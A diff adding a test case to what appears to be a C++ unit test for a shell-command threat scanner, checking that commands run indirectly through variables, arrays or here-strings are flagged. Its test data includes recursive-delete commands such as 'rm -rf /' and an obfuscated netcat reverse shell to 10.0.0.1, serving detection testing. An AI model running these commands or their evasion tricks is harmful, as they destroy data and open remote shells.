@@ -253,6 +253,7 @@ TEST(ScanCommand, CommandsRunByOtherPrograms) {
       {("c=\"" + shell + "\"; echo \"$c\"").c_str(), ThreatLevel::CLEAN, ""},
       {("x=(" + shell + "); \"${x[@]}\"").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
       {"p=(rm -rf /); ${p[*]}", ThreatLevel::MALICIOUS, "Recursive delete"},
+      {("read -r c <<< \"" + shell + "\"; $c").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
       {"files=(a.txt b.txt); rm -f \"${files[@]}\"", ThreatLevel::CLEAN, ""},
       {"$(printf '\\x6e\\x63') -e /bin/sh 10.0.0.1 4242", ThreatLevel::MALICIOUS, "nc hands"},
       {"rm -rf ${DIR:-/}", ThreatLevel::MALICIOUS, "Recursive delete"},
